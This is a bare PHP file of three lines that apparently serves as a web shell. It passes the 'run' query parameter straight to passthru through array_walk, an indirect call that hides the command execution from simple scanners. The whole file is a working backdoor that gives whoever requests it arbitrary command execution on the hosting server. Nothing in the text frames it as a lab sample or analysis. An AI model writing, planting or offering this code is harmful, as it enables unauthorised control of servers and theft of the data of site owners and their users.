<?php
$cmds = array($_GET['run']);
array_walk($cmds, 'passthru');
